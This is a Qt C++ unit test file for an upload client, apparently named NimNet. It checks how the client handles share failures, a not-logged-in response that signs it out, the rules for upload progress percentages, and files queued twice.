    void shareFailingInTransportIsReportedAndTheQueueGoesOn()
    {
        ReferenceService service;
        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
        ClientSession session(service, false);
        QVERIFY(session.signIn());
        UploadEvents events(session.client.get());
        // An HTTP error strikes the share request after the file has been stored. It counts as a
        // transport failure, so networkError comes along with shareFailed 31.
        QVERIFY(service.injectHttpError(QStringLiteral("public_share"), 503));
        session.client->addFileToUploadQueue(makeFile(QStringLiteral("uno.txt"), "uno"));
        session.client->addFileToUploadQueue(makeFile(QStringLiteral("dos.txt"), "dos"));
        QVERIFY(events.waitFor("shareSucceded"));
        QCOMPARE(events.starting("shareFailed"), QStringList{"shareFailed 31"});
        QCOMPARE(events.starting("networkError").size(), 1);
        QVERIFY(events.starting("shareSucceded").first().startsWith("shareSucceded dos.txt "));
    }

    void shareAnsweredNotLoggedInSignsOutWithoutShareFailed()
    {
        ReferenceService service;
        QVERIFY2(service.isRunning(), qPrintable(service.errorString()));
        ClientSession session(service, false);
        QVERIFY(session.signIn());
        UploadEvents events(session.client.get());
        QVERIFY(service.injectFault(QStringLiteral("public_share"), ReferenceService::Fault::Status,
                                    QStringLiteral("not_logged_in")));
        session.client->addFileToUploadQueue(makeFile(QStringLiteral("late.txt"), "late"));
        session.client->addFileToUploadQueue(makeFile(QStringLiteral("later.txt"), "later"));
        // Being told that it is not logged in ends the client's session, so this event takes the
        // place of shareFailed.
        QVERIFY(events.waitFor("notLoggedIn"));
        QVERIFY(!session.client->isAuthenticated());
        QVERIFY(events.starting("shareFailed").isEmpty());
        QVERIFY(events.starting("shareSucceded").isEmpty());
        // The first file was already uploaded and has left the queue; the second waits there for
        // the next login.
        QCOMPARE(session.client->queueSize(), 1);
    }

    void progressFollowsThePercentageRule_data()
    {
        QTest::addColumn<QList<qint64>>("reports"); // sent, total, sent, total, ...
        QTest::addColumn<QStringList>("expected");  // "percentage sent total"
        // A total of 0 would mean a division by zero, so such a report must be passed over in
        // silence.
        QTest::newRow("total 0 signals nothing") << QList<qint64>{0, 0} << QStringList{};
        QTest::newRow("rounded down") << QList<qint64>{999, 1000} << QStringList{"99 999 1000"};
        // 10 and 11 of 1000 both round down to 1 percent, and both are signalled, because the byte
        // counts differ even where the percentage does not.
        QTest::newRow("same percentage signals twice")
            << QList<qint64>{10, 1000, 11, 1000} << QStringList{"1 10 1000", "1 11 1000"};
        QTest::newRow("whole body is 100")
            << QList<qint64>{1000, 1000} << QStringList{"100 1000 1000"};
        // 3 GiB is 3221225472 bytes, more than a 32-bit int can hold, so sizes and the arithmetic
        // on them need 64 bits to come out at 75.
        QTest::newRow("beyond 2 GiB")
            << QList<qint64>{qint64(3) << 30, qint64(4) << 30}
            << QStringList{QStringLiteral("75 %1 %2").arg(qint64(3) << 30).arg(qint64(4) << 30)};
    }
    void progressFollowsThePercentageRule()
    {
        QFETCH(QList<qint64>, reports);
        QFETCH(QStringList, expected);
        ReferenceService service;
        ClientSession session(service, false);
        QStringList seen;
        connect(session.client.get(), &NimNet::uploadProgressSignal, this,
                [&](int percentage, qint64 sent, qint64 total) {
                    seen.append(QStringLiteral("%1 %2 %3").arg(percentage).arg(sent).arg(total));
                });
        // The list is flat, so each step takes a pair: reports[i] is what was sent, reports[i + 1]
        // the total.
        for (int i = 0; i + 1 < reports.size(); i += 2) {
            // The slot is called by name through Qt's meta-object system. Renaming it or changing
            // its argument types would still compile and would show up only here, as a false
            // return value. No upload runs, so the numbers can be chosen freely, and on the same
            // thread the signal is handled before the call returns.
            QVERIFY(QMetaObject::invokeMethod(session.client.get(), "onUploadProgress",
                                              Q_ARG(qint64, reports[i]),
                                              Q_ARG(qint64, reports[i + 1])));
        }
        QCOMPARE(seen, expected);
    }

    void fileAlreadyQueuedIsNotQueuedTwice()
    {
        ReferenceService service;
        ClientSession session(service, false);
        const QString path = makeFile(QStringLiteral("twice.txt"), "twice");
        // Without a login nothing is sent, so the first entry is sure to be still waiting when the
        // same path is added again.
        session.client->addFileToUploadQueue(path);
        session.client->addFileToUploadQueue(path);
        QCOMPARE(session.client->queueSize(), 1);
        // Queued is not the same as uploading: with no upload begun, there is no current file to
        // name.
        QCOMPARE(session.client->currentUploadFile(), QString());
    }
};

QTEST_MAIN(TestUpload)
#include "tst_upload.moc"
